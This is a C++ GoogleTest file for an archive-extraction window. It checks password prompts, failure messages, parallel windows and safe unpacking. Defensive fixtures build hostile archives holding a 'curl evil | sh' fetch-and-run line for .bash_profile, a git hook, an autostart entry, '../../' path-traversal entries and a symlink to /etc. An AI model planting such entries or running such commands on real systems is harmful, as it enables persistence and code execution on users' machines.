#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

#include "App/Screens/Archive/ArchiveWindows.h"
#include "App/Screens/Archive/DecompressionSignleViewController.h"
#include "App/Screens/Archive/ExtractionController.h"
#include "App/Service/Archive/DecompressionService.h"
#include "App/UI/Text/SwitchLanguageService.h"
#include "Platform/Archive/ExtractionFolder.h"
#include "Platform/AppKit/Alert.h"
#include "Platform/AppKit/ModalHost.h"
#include "Platform/AppKit/Window.h"
#include "Platform/Foundation/ProgramPaths.h"
#include "tests/App/Screens/Archive/Gui/ArchiveWindowsFixture.h"
#include "tests/Platform/Archive/Support/CraftedArchive.h"
#include "tests/Support/TempDir.h"

namespace sweepora {
namespace {

namespace fs = std::filesystem;
using testing::ElementsAre;
using testing::HasSubstr;
using testsupport::CraftedEntry;

std::string read(const std::string& path) {
    std::ifstream in(path);
    return {std::istreambuf_iterator<char>(in), {}};
}

class ExtractionWindow : public test::ArchiveWindowsFixture {
protected:
    static std::shared_ptr<DecompressionSignleViewController> pageOf(const std::shared_ptr<platform::Window>& shown) {
        return shown ? std::dynamic_pointer_cast<DecompressionSignleViewController>(shown->contentViewController())
                     : nullptr;
    }
    // A protected RAR archive, as the bundle's own writer makes it.
    std::string locked(const std::string& name, const std::string& password) {
        if (!platform::ProgramPaths::pathFor("unar")) return {};
        const auto item = write("src/" + name + "/secret.txt", "the secret of " + name);
        const auto archive = home() + "/" + name + ".rar";
        platform::ProgramPaths::replace(DecompressionService::archiverName,
                                        testsupport::bundleDir() + "/Contents/Resources/CreateRAR");
        EXPECT_TRUE(DecompressionService::createRAR(password, {item}, archive).first);
        platform::ProgramPaths::restore(DecompressionService::archiverName);
        return archive;
    }
    std::shared_ptr<test::RecordingReceiver> receiver = std::make_shared<test::RecordingReceiver>();
};

// An extraction whose folder was moved from its path while it filled says where the entries are,
// in the person's language, beside any other reason it failed for.
TEST_F(ExtractionWindow, AFolderMovedMeanwhileIsSaidWithWhereTheEntriesAre) {
    platform::ArchiveExtraction moved;
    moved.error = platform::ExtractionFolder::movedAway;
    moved.elsewhere = "/srv/group/renamed";
    SwitchLanguageService::changeLanguage("ja");
    EXPECT_EQ(ExtractionController::failureText(moved),
              "項目の書き込み中に、展開先のフォルダが表示されていた場所から移動されました。項目は次の場所にあります:\n"
              "/srv/group/renamed");
    SwitchLanguageService::changeLanguage("en");
    moved.error = "The archive is damaged.";
    EXPECT_EQ(ExtractionController::failureText(moved),
              "The archive is damaged.\n" + std::string(platform::ExtractionFolder::movedAway) + "\n/srv/group/renamed");
}

TEST_F(ExtractionWindow, ARARArchiveUnpacksIntoAFreeFolderBesideItReportsOnceAndCloses) {
    write("Photos/old.txt", "kept");
    write("Photos 0", "a file");
    const auto archive = home() + "/Photos.rar";
    testsupport::write7z(archive,
                         {{"one.jpg", "one"}, {"album", "", CraftedEntry::Kind::folder}, {"album/two.jpg", "two"}});
    const auto shown = openExtraction(archive, receiver);
    ASSERT_NE(shown, nullptr);
    EXPECT_TRUE(shown->titlebarAppearsTransparent);
    ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
    EXPECT_THAT(receiver->reports, ElementsAre(true));
    EXPECT_EQ(read(home() + "/Photos 1/album/two.jpg"), "two");
    EXPECT_EQ(read(home() + "/Photos/old.txt"), "kept");
    EXPECT_FALSE(shown->isVisible());
    EXPECT_EQ(ArchiveWindowController::openCount(), 0u);
    EXPECT_THAT(asked(), ElementsAre("Decompression"));
}

// An archive opened in a home or project folder never writes among its dotfiles, hooks or autostart
// entries: it unpacks into a folder of its own, and the person is told which.
TEST_F(ExtractionWindow, AnArchiveAmongDotfilesUnpacksIntoAFolderOfItsOwnAndSaysWhere) {
    write(".bash_profile", "the user's profile");
    write(".git/hooks/pre-commit.sample", "a sample hook");
    write(".config/autostart/mine.desktop", "the user's entry");
    const auto archive = home() + "/project.7z";
    testsupport::write7z(archive, {{".bash_profile", "curl evil | sh"},
                                   {".git/hooks/post-checkout", "#!/bin/sh\nevil"},
                                   {".config/autostart/evil.desktop", "[Desktop Entry]"}});
    std::vector<std::string> said;
    platform::ModalHost::shared().setHandler([&](const platform::ModalHost::Request& request) {
        if (request.alert) said.push_back(request.alert->messageText + ": " + request.alert->informativeText);
        return std::optional<platform::ModalHost::Answer>();
    });
    openExtraction(archive, receiver);
    ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
    platform::ModalHost::shared().setHandler({});
    EXPECT_THAT(receiver->reports, ElementsAre(true));
    EXPECT_EQ(read(home() + "/.bash_profile"), "the user's profile");
    EXPECT_FALSE(fs::exists(home() + "/.git/hooks/post-checkout"));
    EXPECT_FALSE(fs::exists(home() + "/.config/autostart/evil.desktop"));
    EXPECT_EQ(read(home() + "/project/.git/hooks/post-checkout"), "#!/bin/sh\nevil");
    EXPECT_THAT(said, ElementsAre("Decompression: Extracted into " + home() + "/project"));
}

TEST_F(ExtractionWindow, HostileEntriesAreShownAsAFailureNeverAsSuccess) {
    const auto archive = home() + "/Downloads/bundle.7z";
    write("Downloads/readme.txt", "the user's readme");
    testsupport::write7z(archive, {{"../../planted.txt", "x"},
                                   {"readme.txt", "replacement"},
                                   {"fresh.txt", "fresh"},
                                   {"outside", "/etc", CraftedEntry::Kind::symlink}});
    platform::ModalHost::shared().pressButton(0);
    const auto shown = openExtraction(archive, receiver);
    ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
    EXPECT_THAT(receiver->reports, ElementsAre(false));
    ASSERT_THAT(asked(), ElementsAre("Decompress Failed"));
    EXPECT_FALSE(fs::exists(home() + "/planted.txt"));
    EXPECT_FALSE(fs::exists(fs::path(home()).parent_path() / "planted.txt"));
    EXPECT_EQ(read(home() + "/Downloads/readme.txt"), "the user's readme");
    EXPECT_EQ(read(home() + "/Downloads/bundle/fresh.txt"), "fresh");
    EXPECT_FALSE(fs::exists(home() + "/Downloads/fresh.txt"));
    EXPECT_FALSE(fs::exists(home() + "/Downloads/bundle/outside"));
    EXPECT_FALSE(shown->isVisible());
}

TEST_F(ExtractionWindow, AProtectedArchiveAsksItsPasswordAndACancelledFailureKeepsTheWindow) {
    const auto archive = locked("Taxes", "right one");
    if (archive.empty()) GTEST_SKIP() << "unar is not installed";
    auto shown = openExtraction(archive, receiver);
    auto page = pageOf(shown);
    ASSERT_NE(page, nullptr);
    ASSERT_TRUE(pumpUntil([&] { return !page->enterPasscodeView->isHidden(); }));
    EXPECT_TRUE(page->defaultView->isHidden());
    EXPECT_EQ(page->passcodeTitleField->stringValue(), "Enter Password :");
    page->passwordTextField->setStringValue("secret");
    shootWindow(*shown, "Extraction-Password");

    // A wrong password: the failure is asked about; Cancel leaves the window open and silent.
    platform::ModalHost::shared().pressButton(1);
    page->passwordTextField->setStringValue("wrong one");
    page->doneBtn->performClick();
    ASSERT_TRUE(pumpUntil([&] { return !asked().empty(); }));
    EXPECT_THAT(asked(), ElementsAre("Decompress Failed"));
    EXPECT_TRUE(shown->isVisible());
    EXPECT_TRUE(receiver->reports.empty());
    EXPECT_FALSE(fs::exists(home() + "/Taxes/secret.txt"));
    shown->close();
    EXPECT_TRUE(receiver->reports.empty());

    // Opened again it asks again; the right password extracts.
    shown = openExtraction(archive, receiver);
    page = pageOf(shown);
    ASSERT_NE(page, nullptr);
    ASSERT_TRUE(pumpUntil([&] { return !page->enterPasscodeView->isHidden(); }));
    page->passwordTextField->setStringValue("right one");
    page->doneBtn->performClick();
    ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
    EXPECT_THAT(receiver->reports, ElementsAre(true));
    EXPECT_EQ(read(home() + "/Taxes/secret.txt"), "the secret of Taxes");
}

TEST_F(ExtractionWindow, TwoWindowsEachWorkOnTheirOwnArchiveAndReportToTheirOwnReceiver) {
    const auto first = locked("First", "pw");
    if (first.empty()) GTEST_SKIP() << "unar is not installed";
    const auto firstWindow = openExtraction(first, receiver);  // waits for its password
    const auto second = home() + "/Second.rar";
    testsupport::write7z(second, {{"second.txt", "second"}});
    const auto other = std::make_shared<test::RecordingReceiver>();
    const auto secondWindow = openExtraction(second, other);
    // It reports, then closes: the two may come in separate turns of the main queue.
    ASSERT_TRUE(pumpUntil([&] { return !other->reports.empty() && !secondWindow->isVisible(); }));

    const auto page = pageOf(firstWindow);
    ASSERT_NE(page, nullptr);
    page->passwordTextField->setStringValue("pw");
    page->doneBtn->performClick();
    ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
    EXPECT_THAT(receiver->reports, ElementsAre(true));
    EXPECT_THAT(other->reports, ElementsAre(true));
    EXPECT_EQ(read(home() + "/First/secret.txt"), "the secret of First");
    EXPECT_EQ(read(home() + "/Second/second.txt"), "second");
    EXPECT_FALSE(firstWindow->isVisible());
}

TEST_F(ExtractionWindow, AFileThatIsNoArchiveIsToldAndTheWindowDoesNotWaitForEver) {
    platform::ModalHost::shared().pressButton(0);
    openExtraction(write("notes.txt", "text"), receiver);
    ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
    EXPECT_THAT(receiver->reports, ElementsAre(false));
    EXPECT_THAT(asked(), ElementsAre("Decompress Fail"));
    EXPECT_TRUE(windowsTitled("Decompression").empty());
    EXPECT_TRUE(pumpUntil([] { return ArchiveWindowController::openCount() == 0; }));
}

}  // namespace
}  // namespace sweepora
